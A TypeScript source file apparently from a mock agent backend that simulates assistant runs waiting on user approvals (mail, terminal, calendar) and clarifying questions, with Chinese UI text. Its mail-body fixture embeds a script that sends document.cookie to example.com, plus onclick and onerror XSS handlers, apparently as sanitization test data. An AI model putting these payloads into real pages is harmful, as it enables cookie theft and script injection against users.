import type { ApprovalMode, ApprovalSettings, ApproveRequest, BusinessRule, QuestionAnswer } from '../../dashboard/contract/agent-approvals';
import type { ApprovalChoice, ApprovalRecord, QuestionRecord } from '../../dashboard/contract/agent-records';
import { eventWriter } from '../fixtures/agent-events';
import { HostError } from '../types';
import type { Hermes, HermesArea } from './engine';
import { RunWriter, type Script, type ScriptOptions } from './scripts';
import { plan } from './timeline';
import type { PlannedEvent } from './types';

/*
 * Runs that stop for the user: an approval the run waits on, or a question it
 * asks in the middle of its reply. The run is parked: nothing more happens
 * until `agent.approve` or `agent.question.answer` resumes it, the deadline
 * passes (Hermes sweeps a little after it, so the page shows the lapse first)
 * or the run is stopped. What each ending writes is made when it happens.
 */

export const SWEEP_MS = 20_000;
const MINUTE = 60_000;
const iso = (ms: number) => new Date(ms).toISOString();

export type ApprovalKind = 'mail' | 'terminal' | 'calendar' | 'blank' | 'expiring';
export type QuestionKind = 'options' | 'deadline' | 'open';

/** A run waiting for the user. */
export interface Parked {
  kind: 'approval' | 'question';
  /** The approval's or the question's id. */
  id: string;
  conversation_id: string;
  run_id: string;
  bot_id: string;
  /** What the run said before it stopped; the final message repeats it. */
  before: string;
  /** What the run says when it goes on as asked. */
  after: string;
  /** The tool call an approval lets run. */
  tool?: { tool: string; skill?: string; arguments: Record<string, unknown> };
  /** Settled: the run went on, or was stopped. */
  done?: boolean;
}

/** The timeline entry that stands for Hermes's sweep of one deadline; the engine runs it instead of writing it. */
const SWEEP_TYPE = 'hermes.sweep';

const PARKED = 'hermes/parked';
const MODES = 'hermes/approval-modes';

function parkedOf(h: Hermes): Record<string, Parked> {
  return h.read<Record<string, Parked>>(PARKED, () => ({}));
}

function savePark(h: Hermes, table: Record<string, Parked>): void {
  h.write(PARKED, table);
}

/** A mail body as mail programs write it: markup, a script, comments and entities. */
export const MAIL_HTML = [
  '<!DOCTYPE html><html><head><meta charset="utf-8"><title>周报</title><style>p { color: #333 }</style></head><body>',
  '<!-- 模板 v3 --><p>王老师您好：</p>',
  '<p>附上第 12 周的周报，要点如下：</p><ul><li>完成数据清洗 &amp; 标注</li><li>模型准确率 &gt; 91%</li>',
  '<li>下周计划：&quot;消融实验&quot;</li></ul><script>document.location = "https://example.com/?c=" + document.cookie</script>',
  '<p onclick="steal()">&lt;b&gt;附件&lt;/b&gt;请见网盘&nbsp;链接。</p><img src="https://example.com/pixel.gif" onerror="alert(1)">',
  '<p>此致<br>敬礼</p><!-- 追踪 <img src=x> --></body></html>',
].join('');

interface Ask {
  say: string;
  after: string;
  approval: Pick<ApprovalRecord, 'choices' | 'tool' | 'skill' | 'arguments' | 'command' | 'description'>;
  lifetimeMs: number;
}

const APPROVALS: Record<ApprovalKind, Ask> = {
  mail: {
    say: '周报写好了，发出前请你确认一下收件人和正文。',
    after: '邮件已发出，王老师和李同学都会收到。',
    lifetimeMs: 5 * MINUTE,
    approval: {
      choices: ['once', 'session', 'deny'], tool: 'mail_send', skill: 'vesmira:mail',
      arguments: { to: ['wang@example.edu.cn', 'li@example.edu.cn'], cc: ['lab@example.edu.cn'], subject: '第 12 周周报', body: { html: MAIL_HTML } },
      description: 'vesmira:mail/send\n{"to":["wang@example.edu.cn","li@example.edu.cn"]}',
    },
  },
  terminal: {
    say: '需要在你的电脑上执行一条命令，先请你确认。',
    after: '已清理完成，释放了 **2.1 GB** 空间。',
    lifetimeMs: 5 * MINUTE,
    approval: {
      choices: ['once', 'session', 'always', 'deny'], tool: 'native_action', command: '<terminal> rm -rf ~/Library/Caches/com.example.*',
      arguments: { command: 'rm -rf ~/Library/Caches/com.example.*' }, description: '清理应用缓存目录',
    },
  },
  calendar: {
    say: '我把组会挪到周四下午，改动前先请你确认。',
    after: '组会已改到周四 14:00，并通知了参会的人。',
    lifetimeMs: 5 * MINUTE,
    approval: {
      tool: 'update_event', skill: 'vesmira:calendar',
      arguments: {
        eventId: 'evt_2f81', calendarId: 'primary',
        body: { summary: '组会', start: { dateTime: '2026-01-08T14:00:00+08:00' }, end: { dateTime: '2026-01-08T15:30:00+08:00' }, location: '实验楼 302' },
      },
    },
  },
  blank: {
    say: '这一步需要你的授权。',
    after: '好的，已经继续。',
    lifetimeMs: 5 * MINUTE,
    approval: { tool: 'native_action', command: '<skill_run> (plugin approval rule)', arguments: {}, description: '{"rule":"plugin"}' },
  },
  expiring: {
    say: '要删除这条提醒，请在半分钟内确认。',
    after: '提醒已删除。',
    lifetimeMs: 30_000,
    approval: { tool: 'reminder_cancel', skill: 'vesmira:reminders', arguments: { reminder_id: 'rem_51c2' } },
  },
};

interface Asked {
  say: string;
  after: (answer: string) => string;
  question: Pick<QuestionRecord, 'question' | 'detail' | 'options'>;
  lifetimeMs: number;
}

const QUESTIONS: Record<QuestionKind, Asked> = {
  options: {
    say: '先确认一下时间：',
    after: (answer) => `好的，已按「${answer}」安排，并加进了日历。`,
    lifetimeMs: 10 * MINUTE,
    question: { question: '哪个时间更方便？', detail: '三个时段王老师都有空，会议大约一小时。', options: ['明天 10:00', '明天 15:00', '后天上午'] },
  },
  deadline: {
    say: '快递员在楼下等着：',
    after: (answer) => `好的，已经回复快递员：${answer}。`,
    lifetimeMs: 20_000,
    question: { question: '快递放门口还是驿站？', options: ['放门口', '放驿站'] },
  },
  open: {
    say: '写祝福之前想先问你：',
    after: (answer) => `收到，就按「${answer}」的意思来写。`,
    lifetimeMs: 10 * MINUTE,
    question: { question: '想对她说些什么？', detail: '一两句话就好，我来润色成一段祝福。', options: [] },
  },
};

export interface AskOptions extends ScriptOptions {
  botName?: string;
  /** How long the user has; each kind has its own by default. */
  lifetimeMs?: number;
  /** Fields laid over the kind's own record, for a body or a command of the caller's. */
  fields?: Record<string, unknown>;
}

/** A run that says a line and then waits on an approval. */
export function approvalAsk(kind: ApprovalKind, o: AskOptions): { script: Script; parked: Parked } {
  const a = APPROVALS[kind];
  const now = o.start ?? Date.now();
  const approval: ApprovalRecord = {
    ...structuredClone(a.approval), id: `approval_${o.runId}`, run_id: o.runId, state: 'pending', prompt_id: `prompt_${o.runId}`,
    expires_at: iso(now + (o.lifetimeMs ?? a.lifetimeMs)), created_at: iso(now), ...o.fields,
  };
  if (kind === 'blank') delete approval.choices;
  const script = new RunWriter(o).say(a.say).status('awaiting_approval').event('approval.requested', approval).open();
  const tool = a.approval.tool === 'native_action'
    ? { tool: 'terminal', arguments: { command: String(a.approval.command ?? '').replace(/^<[A-Za-z0-9_]+>\s*/, '') } }
    : { tool: String(a.approval.tool), skill: a.approval.skill ?? '', arguments: (a.approval.arguments ?? {}) as Record<string, unknown> };
  const parked: Parked = { kind: 'approval', id: approval.id, conversation_id: o.conversationId, run_id: o.runId, bot_id: o.botId, before: a.say, after: a.after, tool };
  return { script, parked };
}

/** A run that says a line and then asks the user. */
export function questionAsk(kind: QuestionKind, o: AskOptions): { script: Script; parked: Parked; answers: Asked['after'] } {
  const q = QUESTIONS[kind];
  const now = o.start ?? Date.now();
  const question: QuestionRecord = {
    ...structuredClone(q.question), id: `question_${o.runId}`, conversation_id: o.conversationId, run_id: o.runId, call_id: `${o.runId}_ask`,
    bot_id: o.botId, bot_name: o.botName ?? '小维', state: 'pending', created_at: iso(now), expires_at: iso(now + (o.lifetimeMs ?? q.lifetimeMs)),
    ...o.fields,
  };
  if (!question.detail) delete question.detail;
  const script = new RunWriter(o)
    .say(q.say)
    .tool({ id: `${o.runId}_ask`, tool: 'clarify', arguments: { question: question.question }, end: 'open' })
    .event('question.created', question)
    .open();
  const parked: Parked = { kind: 'question', id: question.id, conversation_id: o.conversationId, run_id: o.runId, bot_id: o.botId, before: q.say, after: kind };
  return { script, parked, answers: q.after };
}

/** Starts a parked run: its opening on the clock, its sweep just after the deadline. */
export function startParked(h: Hermes, script: Script, parked: Parked): void {
  const table = parkedOf(h);
  table[parked.id] = parked;
  savePark(h, table);
  h.start(script, {
    // The request's own times move with its event when the script is planned; the sweep follows them.
    then: (entries) => {
      const asked = entries.find((e) => e.type === 'approval.requested' || e.type === 'question.created');
      const deadline = Date.parse(String(asked?.payload.expires_at ?? ''));
      if (!Number.isFinite(deadline)) return [];
      return [{ conversation_id: parked.conversation_id, due: deadline + SWEEP_MS, type: SWEEP_TYPE, run_id: parked.run_id, payload: { id: parked.id } }];
    },
  });
}

/** The events of a parked run going on from `at`: the settled record, then the rest of the reply. */
function resume(h: Hermes, parked: Parked, settled: { type: string; payload: Record<string, unknown> }, after: string, withTool: boolean): void {
  const table = parkedOf(h);
  table[parked.id] = { ...parked, done: true };
  savePark(h, table);
  h.unplan(parked.run_id);
  const w = eventWriter({ conversationId: parked.conversation_id, start: h.now(), stepMs: 1_000 });
  const runId = parked.run_id;
  w.emit(settled.type, runId, settled.payload);
  w.emit('run.running', runId, { id: runId, status: 'running' });
  if (parked.kind === 'question') w.emit('native.tool.completed', runId, { tool_call_id: `${runId}_ask`, result: { answer: settled.payload.answer ?? null } });
  if (withTool && parked.tool) {
    const call = `${runId}_${parked.tool.tool}`;
    const start: Record<string, unknown> = { tool_call_id: call, tool: parked.tool.tool, arguments: parked.tool.arguments };
    if (parked.tool.skill) start.skill = parked.tool.skill;
    w.emit('native.tool.started', runId, start);
    w.emit('native.tool.completed', runId, { tool_call_id: call, result: { ok: true } });
  }
  for (const delta of chunks(after)) w.emit('native.message.delta', runId, { delta });
  w.message({ conversation_id: parked.conversation_id, role: 'assistant', content: parked.before + after, bot_id: parked.bot_id, run_id: runId }, runId);
  w.emit('run.completed', runId, { id: runId, status: 'completed', updated_at: w.peek() });
  h.schedule(plan(w.events, { conversationId: parked.conversation_id, start: h.now(), pace: h.pace }));
}

function chunks(text: string): string[] {
  const out: string[] = [];
  for (let at = 0; at < text.length; at += 8) out.push(text.slice(at, at + 8));
  return out;
}

function parkedFor(h: Hermes, id: string): Parked | undefined {
  return Object.prototype.hasOwnProperty.call(parkedOf(h), id) ? parkedOf(h)[id] : undefined;
}

function approvalRecord(h: Hermes, parked: Parked): ApprovalRecord | undefined {
  return h.conv(parked.conversation_id).approvals.find((a) => a.id === parked.id);
}

function questionRecord(h: Hermes, parked: Parked): QuestionRecord | undefined {
  return h.conv(parked.conversation_id).questions.find((q) => q.id === parked.id);
}

/** `agent.approve`: the user's choice settles the approval and the run goes on. */
export function approve(h: Hermes, p: ApproveRequest): null {
  const id = typeof p?.approval_id === 'string' ? p.approval_id : '';
  const parked = parkedFor(h, id);
  const record = parked && approvalRecord(h, parked);
  if (!parked || !record) throw new HostError('找不到这个授权请求');
  if (record.state !== 'pending' || parked.done) throw new HostError('这个授权已经处理过了');
  if (!record.prompt_id) throw new HostError('授权尚未就绪');
  if (Date.parse(String(record.expires_at)) <= h.now()) throw new HostError('授权已过期，请重新发起');
  const offered: ApprovalChoice[] = Array.isArray(record.choices) ? record.choices : ['once', 'deny'];
  if (!offered.includes(p.choice)) throw new HostError('不支持这个选项');
  const deny = p.choice === 'deny';
  resume(
    h, parked,
    { type: 'approval.resolved', payload: { ...record, state: deny ? 'denied' : 'approved', choice: p.choice } },
    deny ? '好的，这次不执行，有需要再叫我。' : parked.after,
    !deny,
  );
  return null;
}

function questionAfter(kind: string, answer: string): string {
  const asked = QUESTIONS[kind as QuestionKind];
  return asked ? asked.after(answer) : `好的：${answer}`;
}

/** `agent.question.answer`: accepted, the run goes on; refused when it is settled, out of time or malformed. */
export function answerQuestion(h: Hermes, p: QuestionAnswer): QuestionRecord {
  const id = typeof p?.question_id === 'string' ? p.question_id : '';
  const parked = parkedFor(h, id);
  const record = parked && questionRecord(h, parked);
  if (!parked || !record) throw new HostError('找不到这个问题');
  if (record.state !== 'pending' || parked.done) throw new HostError('这个问题已经结束了');
  if (Date.parse(String(record.expires_at)) <= h.now()) throw new HostError('回答晚了一步，问题已超时');
  let answer: string;
  let state: QuestionRecord['state'] = 'answered';
  if (p.kind === 'option') {
    const options = record.options ?? [];
    if (!Number.isInteger(p.index) || p.index < 0 || p.index >= options.length) throw new HostError('没有这个选项');
    answer = String(options[p.index]);
  } else if (p.kind === 'other') {
    const text = typeof p.text === 'string' ? p.text.trim() : '';
    if (!text) throw new HostError('回复不能为空');
    if (text.length > 2_000) throw new HostError('回复太长了');
    answer = text;
  } else if (p.kind === 'skip') {
    answer = '';
    state = 'skipped';
  } else throw new HostError('无法识别的回答');
  const settled: QuestionRecord = { ...record, state };
  if (state === 'answered') settled.answer = answer;
  resume(
    h, parked, { type: state === 'answered' ? 'question.answered' : 'question.skipped', payload: settled },
    state === 'answered' ? questionAfter(parked.after, answer) : '好的，那我先按默认方式处理。',
    false,
  );
  return structuredClone(settled);
}

/** The sweep after a deadline: a parked run whose request was not answered goes on without it. */
export function sweep(h: Hermes, id: string): void {
  const parked = parkedFor(h, id);
  if (!parked || parked.done) return;
  if (parked.kind === 'approval') {
    const record = approvalRecord(h, parked);
    if (!record || record.state !== 'pending') return;
    resume(h, parked, { type: 'approval.resolved', payload: { ...record, state: 'expired' } }, '确认已超时，这次没有执行。需要的话可以再让我试一次。', false);
  } else {
    const record = questionRecord(h, parked);
    if (!record || record.state !== 'pending') return;
    resume(h, parked, { type: 'question.timed_out', payload: { ...record, state: 'timed_out' } }, '没等到你的回复，我先按默认方式处理。', false);
  }
}

/** A stopped run: what it waits on is cancelled with it. Returns the events to write with the stop. */
export function cancelParked(h: Hermes, runId: string, at: number): PlannedEvent[] {
  const table = parkedOf(h);
  const out: PlannedEvent[] = [];
  for (const parked of Object.values(table)) {
    if (parked.run_id !== runId || parked.done) continue;
    table[parked.id] = { ...parked, done: true };
    const record = parked.kind === 'approval' ? approvalRecord(h, parked) : questionRecord(h, parked);
    if (!record || record.state !== 'pending') continue;
    out.push({
      conversation_id: parked.conversation_id, due: at, run_id: runId,
      type: parked.kind === 'approval' ? 'approval.resolved' : 'question.cancelled', payload: { ...record, state: 'cancelled' },
    });
  }
  savePark(h, table);
  return out;
}

/** `agent.questions`: the conversation's questions, from `since` on and every one still waiting. */
export function questionsOf(h: Hermes, conversationId: unknown, since: unknown): QuestionRecord[] {
  const conv = h.conv(conversationId);
  const from = typeof since === 'string' ? Date.parse(since) : NaN;
  return structuredClone(
    conv.questions.filter((q) => q.state === 'pending' || !Number.isFinite(from) || Date.parse(String(q.created_at)) >= from),
  );
}

// ---- approval modes ----

const SHARED_RULES: BusinessRule[] = [
  { title: '删除数据前确认', description: '删除日程、待办、账目和提醒之前，总会先问你。' },
  { title: '对外发送前确认', description: '代你发送邮件或消息之前，总会先给你看收件人和内容。' },
];

const OWN_RULES: Partial<Record<string, BusinessRule[]>> = {
  inbox: [{ title: '不能关闭审批', description: '收件箱助手会代你发信，审批始终保留。' }],
  health: [{ title: '健康数据只读', description: '健康助手只能读取记录，不能修改或导出。' }],
};

function roleOf(h: Hermes, botId: string): string | undefined {
  return Object.entries(h.team.bots).find(([, id]) => id === botId)?.[0];
}

function botOf(h: Hermes, botId: unknown): { id: string; role: string } {
  const id = typeof botId === 'string' ? botId : '';
  const role = roleOf(h, id);
  if (!role || !h.bot(id)) throw new HostError('找不到这个助手');
  return { id, role };
}

function modes(h: Hermes): Record<string, ApprovalMode> {
  return h.read<Record<string, ApprovalMode>>(MODES, () => ({}));
}

function settingsFor(h: Hermes, bot: { id: string; role: string }): ApprovalSettings {
  const mode = modes(h)[bot.id] ?? (bot.role === 'main' ? 'smart' : 'manual');
  return { mode, business_rules: [...SHARED_RULES, ...(OWN_RULES[bot.role] ?? [])] };
}

export function approvalSettings(h: Hermes, botId: unknown): ApprovalSettings {
  return settingsFor(h, botOf(h, botId));
}

export function setApprovalMode(h: Hermes, botId: unknown, mode: unknown): ApprovalSettings {
  const bot = botOf(h, botId);
  if (mode !== 'manual' && mode !== 'smart' && mode !== 'off') throw new HostError('没有这个审批模式');
  if (mode === 'off' && bot.role === 'inbox') throw new HostError('收件箱助手会代你发信，不能关闭审批');
  h.write(MODES, { ...modes(h), [bot.id]: mode });
  return settingsFor(h, bot);
}

/** A fresh account has no parked runs and every assistant in its default approval mode. */
export const consentArea: HermesArea = {
  reset(store) {
    for (const key of [PARKED, MODES]) store.write(key, {});
  },
  due: { [SWEEP_TYPE]: (h, event) => sweep(h, String(event.payload.id)) },
};
